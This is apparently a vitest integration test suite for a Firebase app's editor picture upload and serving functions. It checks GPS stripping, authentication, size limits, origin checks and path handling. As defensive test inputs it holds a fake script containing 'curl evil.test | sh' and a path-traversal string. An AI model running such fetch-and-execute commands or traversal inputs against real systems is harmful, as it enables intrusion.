import { createHash } from 'node:crypto';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { deleteApp, initializeApp, type App } from 'firebase-admin/app';
import { getStorage } from 'firebase-admin/storage';
import sharp from 'sharp';
import { startEmulators, type StartedEmulators } from '../../scripts/firebaseEmulators.ts';
import { freePort } from '../../scripts/localPorts.ts';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { ErrorCodes } from '../../src/services/errors.ts';
import { emulators } from '../../src/services/firebase/test/emulatorContext.ts';
import { adminDatabase } from '../../src/services/firebase/test/emulators.ts';

const ctx = emulators();
const GPS_MARK = 'TUVO-GPS-MARK';
const CACHE = 'public, max-age=31536000, immutable';

/** A phone photo: noise (so it does not shrink to nothing), GPS tags, turned by EXIF orientation. */
function phonePhoto(width = 800, height = 600): Promise<Buffer> {
  return sharp({
    create: {
      width,
      height,
      channels: 3,
      background: '#000',
      noise: { type: 'gaussian', mean: 128, sigma: 40 },
    },
  })
    .jpeg({ quality: 90 })
    .withMetadata({ orientation: 6 })
    .withExif({
      IFD3: {
        GPSLatitudeRef: 'N',
        GPSLatitude: '12/1 58/1 12/1',
        GPSLongitudeRef: 'E',
        GPSLongitude: '77/1 35/1 40/1',
        GPSMapDatum: GPS_MARK,
      },
    })
    .toBuffer();
}

/** An account on the Auth emulator, an editor if asked, and an ID token that carries its claims. */
async function account(
  email: string,
  claims: object = {},
  on: { auth: string; projectId: string } = ctx,
): Promise<{ uid: string; idToken: string }> {
  const identity = `${on.auth}/identitytoolkit.googleapis.com/v1`;
  const post = async (url: string, body: object, headers: Record<string, string> = {}) => {
    const response = await fetch(url, {
      method: 'POST',
      headers: { 'content-type': 'application/json', ...headers },
      body: JSON.stringify(body),
    });
    if (!response.ok) throw new Error(`${url}: ${response.status} ${await response.text()}`);
    return (await response.json()) as { localId: string; idToken: string };
  };
  const { localId } = await post(`${identity}/accounts:signUp?key=demo-api-key`, {
    email,
    password: 'sesame',
  });
  // The emulator's owner sets claims, as the admin command does with the Admin SDK.
  await post(
    `${identity}/projects/${on.projectId}/accounts:update`,
    { localId, customAttributes: JSON.stringify(claims) },
    { authorization: 'Bearer owner' },
  );
  const { idToken } = await post(`${identity}/accounts:signInWithPassword?key=demo-api-key`, {
    email,
    password: 'sesame',
    returnSecureToken: true,
  });
  return { uid: localId, idToken };
}

describe.skipIf(!ctx.functions)('pictures on the emulators', () => {
  const functionsRoot = ctx.functions?.replace(/\/links$/, '') ?? '';
  let app: App;
  let admin: ReturnType<typeof adminDatabase>;
  let editor: { uid: string; idToken: string };
  let student: { uid: string; idToken: string };
  let photo: Buffer;
  const bucket = () => getStorage(app).bucket(`${ctx.projectId}.appspot.com`);
  const storedNames = async () => (await bucket().getFiles())[0].map((file) => file.name).sort();

  const upload = (body: Buffer | string, idToken?: string, headers: Record<string, string> = {}) =>
    fetch(`${functionsRoot}/editorUpload`, {
      method: 'POST',
      headers: {
        'content-type': 'image/jpeg',
        ...(idToken && { authorization: `Bearer ${idToken}` }),
        ...headers,
      },
      body: typeof body === 'string' ? body : new Uint8Array(body),
    });
  const served = (name: string) => fetch(`${functionsRoot}/media/media/e/${name}`);

  beforeAll(async () => {
    // The Admin SDK finds the Storage emulator by this variable, as the functions do.
    process.env.FIREBASE_STORAGE_EMULATOR_HOST = ctx.storage!;
    app = initializeApp({ projectId: ctx.projectId }, 'pictures-test');
    admin = adminDatabase(ctx);
    const stamp = Date.now();
    [editor, student, photo] = await Promise.all([
      account(`editor-${stamp}@varo.test`, { editor: true }),
      account(`student-${stamp}@varo.test`),
      phonePhoto(),
    ]);
  });
  afterAll(async () => {
    await Promise.all([deleteApp(app), admin?.close()]);
  });

  it('stores a phone photo upright as WebP without its GPS position, under its hash, for good', async () => {
    expect([(await sharp(photo).metadata()).orientation, photo.includes(GPS_MARK)]).toEqual([
      6,
      true,
    ]);

    const answer = await upload(photo, editor.idToken);

    expect(answer.status, await answer.clone().text()).toBe(201);
    const { url, cardUrl, width, height } = (await answer.json()) as Record<string, unknown>;
    expect([width, height]).toEqual([600, 800]);
    expect(url).toMatch(/^\/media\/e\/[0-9a-f]{64}\.webp$/);
    expect(cardUrl).toBe(String(url).replace('.webp', '-card.webp'));
    const name = String(url).slice('/media/e/'.length);
    const cardName = String(cardUrl).slice('/media/e/'.length);

    const full = bucket().file(`e/${name}`);
    const [[bytes], [meta]] = await Promise.all([full.download(), full.getMetadata()]);
    expect(`${createHash('sha256').update(bytes).digest('hex')}.webp`).toBe(name);
    expect([meta.contentType, meta.cacheControl]).toEqual(['image/webp', CACHE]);
    expect(bytes.includes(GPS_MARK)).toBe(false);
    const read = await sharp(bytes).metadata();
    expect(read).toMatchObject({ format: 'webp', width: 600, height: 800 });
    expect([read.exif, read.xmp, read.icc, read.iptc, read.orientation]).toEqual(
      Array(5).fill(undefined),
    );
    const [[card], [cardMeta]] = await Promise.all([
      bucket().file(`e/${cardName}`).download(),
      bucket().file(`e/${cardName}`).getMetadata(),
    ]);
    expect(cardMeta.cacheControl).toBe(CACHE);
    expect(card.includes(GPS_MARK)).toBe(false);
    expect(await sharp(card).metadata()).toMatchObject({ format: 'webp', width: 600 });

    const rows = await admin.firestore
      .collection('audit')
      .where('actor.uid', '==', editor.uid)
      .get();
    expect(rows.docs.map((row) => row.data())).toEqual([
      {
        action: 'upload',
        actor: { uid: editor.uid, email: expect.stringMatching(/^editor-/) },
        command: null,
        osUser: null,
        collection: null,
        docId: null,
        detail: {
          name,
          cardName,
          bytes: photo.length,
          storedBytes: bytes.length,
          width: 600,
          height: 800,
        },
        at: expect.objectContaining({ seconds: expect.any(Number) }),
      },
    ]);

    const page = await served(name);
    expect(page.status).toBe(200);
    expect(page.headers.get('content-type')).toBe('image/webp');
    expect(page.headers.get('cache-control')).toBe(CACHE);
    expect(Buffer.from(await page.arrayBuffer()).equals(bytes)).toBe(true);
  });

  const notAPicture = [400, ErrorCodes.INVALID_ARGUMENT, 'Send a JPEG, PNG or WebP picture'];
  it.each<[string, () => Promise<[Buffer | string, string | undefined]>, (string | number)[]]>([
    ['no token', async () => [photo, undefined], [401, ErrorCodes.NOT_SIGNED_IN, 'Sign in first']],
    [
      'a forged token',
      async () => [photo, 'not-a-token'],
      [401, ErrorCodes.NOT_SIGNED_IN, 'Sign in first'],
    ],
    [
      'a student',
      async () => [photo, student.idToken],
      [403, ErrorCodes.PERMISSION_DENIED, 'Only editors publish; ask the campus administrator'],
    ],
    [
      'a script named .jpg',
      async () => ['#!/bin/sh\ncurl evil.test | sh\n', editor.idToken],
      notAPicture,
    ],
    ['nothing', async () => ['', editor.idToken], notAPicture],
    [
      'a 9 MB file',
      async () => [
        Buffer.concat([photo, Buffer.alloc(9 * 1024 * 1024 - photo.length)]),
        editor.idToken,
      ],
      [413, ErrorCodes.INVALID_ARGUMENT, 'Send a picture of at most 8 MB'],
    ],
    [
      'a PNG that unpacks to 52 megapixels',
      async () => [
        await sharp({ create: { width: 8000, height: 6500, channels: 3, background: '#fff' } })
          .png({ compressionLevel: 9 })
          .toBuffer(),
        editor.idToken,
      ],
      [400, ErrorCodes.INVALID_ARGUMENT, 'Send a picture of at most 50 megapixels'],
    ],
  ])('refuses %s, storing nothing', async (_name, make, [status, code, message]) => {
    const [body, token] = await make();
    const before = await storedNames();

    const answer = await upload(body, token);

    expect(answer.status).toBe(status);
    expect(await answer.json()).toEqual({ error: { code, message } });
    expect(await storedNames()).toEqual(before);
  });

  it('refuses an upload sent from another site', async () => {
    const answer = await upload(photo, editor.idToken, { origin: 'https://evil.test' });

    expect(answer.status).toBe(403);
    expect(await answer.json()).toEqual({
      error: {
        code: ErrorCodes.PERMISSION_DENIED,
        message: 'Requests from other sites are refused',
      },
    });
  });

  it('keeps the bucket from every client: only the Admin SDK reads and writes it', async () => {
    await bucket().file('e/notes.webp').save('kept apart');
    const storage = `http://${ctx.storage}/v0/b/${ctx.projectId}.appspot.com/o`;

    const read = await fetch(`${storage}/${encodeURIComponent('e/notes.webp')}?alt=media`);
    const written = await fetch(`${storage}?name=${encodeURIComponent('e/mine.webp')}`, {
      method: 'POST',
      headers: { 'content-type': 'image/webp', authorization: `Bearer ${editor.idToken}` },
      body: 'not through the function',
    });

    expect([read.status, written.status]).toEqual([403, 403]);
    expect(await storedNames()).not.toContain('e/mine.webp');
  });

  it.each([
    ['a name never stored', `${'0'.repeat(64)}.webp`],
    ['a stored object whose name no upload gives out', 'notes.webp'],
    ['a path out of the folder', `..%2F..%2Fsecret`],
    ['a name of another shape', `${'a'.repeat(64)}.png`],
    ['the folder itself', ''],
  ])('answers %s with 404, not cached', async (_name, name) => {
    const page = await served(name);

    expect(page.status).toBe(404);
    expect(page.headers.get('cache-control')).toBe('no-store');
    expect(await page.json()).toEqual({
      error: { code: ErrorCodes.NOT_FOUND, message: 'No such picture' },
    });
  });
});

describe.skipIf(!ctx.functions)('pictures on the Hosting site', () => {
  let site: StartedEmulators;
  let folder: string;

  beforeAll(async () => {
    // A stack of its own with Hosting in front, as a deploy has it; no app is needed to upload.
    folder = mkdtempSync(join(tmpdir(), 'tuvo-pictures-site-'));
    writeFileSync(join(folder, 'index.html'), '<!doctype html><title>Tuvo</title>');
    // The site is this Hosting emulator, as for `npm run firebase:local`.
    const hosting = await freePort();
    site = await startEmulators({
      hostingPublic: folder,
      ports: { hosting },
      functionsEnv: { LINK_ORIGIN: `http://127.0.0.1:${hosting}` },
    });
  }, 180_000);
  afterAll(async () => {
    await site?.stop();
    if (folder) rmSync(folder, { recursive: true, force: true });
  });

  it('takes an upload from the site at /api/editor/media and serves it at /media/e/, long cached', async () => {
    const here = { ...ctx, auth: site.context.auth };
    const { idToken } = await account(`editor-${Date.now()}@varo.test`, { editor: true }, here);

    const answer = await fetch(`${site.hosting}/api/editor/media`, {
      method: 'POST',
      // As the browser sends it from the page.
      headers: {
        'content-type': 'image/jpeg',
        authorization: `Bearer ${idToken}`,
        origin: site.hosting!,
      },
      body: new Uint8Array(await phonePhoto(300, 200)),
    });

    expect(answer.status, await answer.clone().text()).toBe(201);
    const { url } = (await answer.json()) as { url: string };
    const page = await fetch(`${site.hosting}${url}`);
    expect(page.status).toBe(200);
    expect(page.headers.get('cache-control')).toBe(CACHE);
    expect((await sharp(Buffer.from(await page.arrayBuffer())).metadata()).format).toBe('webp');
    expect((await fetch(`${site.hosting}/media/e/${'0'.repeat(64)}.webp`)).status).toBe(404);
  });
});
